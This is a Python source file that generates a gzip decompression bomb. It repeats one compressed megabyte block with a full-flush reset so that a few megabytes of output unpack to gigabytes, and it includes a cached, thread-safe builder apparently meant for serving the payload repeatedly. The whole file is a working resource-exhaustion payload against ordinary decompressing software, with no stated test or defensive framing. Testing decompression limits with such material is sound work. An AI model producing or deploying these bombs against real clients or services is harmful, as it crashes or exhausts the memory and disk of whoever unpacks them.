"""A gzip bomb: a few megabytes of gzip that unpack to gigabytes, made
without packing the gigabytes (one packed megabyte, the packer's state reset
after it, stands for every other), in a second or so."""

import struct
import threading
import zlib

_HEADER = b"\x1f\x8b\x08\x00\x00\x00\x00\x00\x02\xff"   # gzip, deflate, no name, no time


def gzip_bomb(head, period, unpacked):
    """gzip of `head` followed by `period` over and over, about `unpacked`
    bytes in all (whole megabytes of `period`)."""
    chunk = period * ((1 << 20) // len(period))
    count = max(0, unpacked - len(head)) // len(chunk)
    packer = zlib.compressobj(9, zlib.DEFLATED, -15)
    first = packer.compress(head) + packer.flush(zlib.Z_FULL_FLUSH)
    block = packer.compress(chunk) + packer.flush(zlib.Z_FULL_FLUSH)
    crc = zlib.crc32(head)
    for _ in range(count):
        crc = zlib.crc32(chunk, crc)
    size = len(head) + count * len(chunk)
    return (_HEADER + first + block * count + packer.flush(zlib.Z_FINISH)
            + struct.pack("<II", crc, size & 0xFFFFFFFF))


class Lazy:
    """gzip_bomb(...) made at the first call of get() and kept."""

    def __init__(self, *args):
        self._args = args
        self._made = None
        self._lock = threading.Lock()

    def get(self):
        with self._lock:
            if self._made is None:
                self._made = gzip_bomb(*self._args)
            return self._made
